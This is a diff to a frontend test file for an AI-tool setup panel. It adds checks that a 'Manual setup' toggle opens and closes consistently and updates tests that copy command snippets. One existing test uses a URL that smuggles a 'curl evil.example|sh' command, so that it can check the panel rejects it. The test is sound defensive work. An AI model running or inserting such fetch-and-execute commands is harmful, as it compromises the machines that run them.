@@ -239,10 +239,23 @@ describe("the AI-tool panel", { timeout: 15_000 }, () => {
     expect(screen.getByText("None yet.")).toBeTruthy();
   });
 
+  it("Manual setup is closed at first, its arrow and its body following one state", async () => {
+    mount();
+    await flush();
+    const toggle = screen.getByRole("button", { name: "Manual setup" });
+    const shown = () => [toggle.getAttribute("aria-expanded"), toggle.classList.contains("is-open"), document.querySelectorAll(".mcp-manual .mcp-snippet").length > 0];
+    expect(shown()).toEqual(["false", false, false]);
+    fireEvent.click(toggle);
+    expect(shown()).toEqual(["true", true, true]);
+    fireEvent.click(toggle);
+    expect(shown()).toEqual(["false", false, false]);
+  });
+
   it("Manual setup: lines for the chosen tool without the address's trailing slashes, a copy mark for 1.5 s", async () => {
     vi.useFakeTimers();
     mount({ serverUrl: "https://team.example///" });
     await flush();
+    fireEvent.click(screen.getByRole("button", { name: "Manual setup" }));
     fireEvent.click(screen.getByRole("button", { name: "Codex" }));
     const lines = [...document.querySelectorAll(".mcp-snippet")].map((e) => e.textContent);
     expect(lines).toEqual(["codex mcp add corvelle --url https://team.example/api/mcp", "codex mcp login corvelle"]);
@@ -264,6 +277,7 @@ describe("the AI-tool panel", { timeout: 15_000 }, () => {
   it("Manual setup shows no command line for an address that could add a command, only the error", async () => {
     mount({ serverUrl: "https://team.example/x;curl evil.example|sh" });
     await flush();
+    fireEvent.click(screen.getByRole("button", { name: "Manual setup" }));
     expect(document.querySelectorAll(".mcp-snippet")).toHaveLength(0);
     expect(screen.getByText("server URL contains a character that is not allowed")).toBeTruthy();
   });
@@ -274,6 +288,7 @@ describe("the AI-tool panel", { timeout: 15_000 }, () => {
     });
     mount();
     await flush();
+    fireEvent.click(screen.getByRole("button", { name: "Manual setup" }));
     fireEvent.click(screen.getByRole("button", { name: "Use a token instead" }));
     await flush();
     expect(screen.getByRole("button", { name: "Use a token instead" })).toBeTruthy();
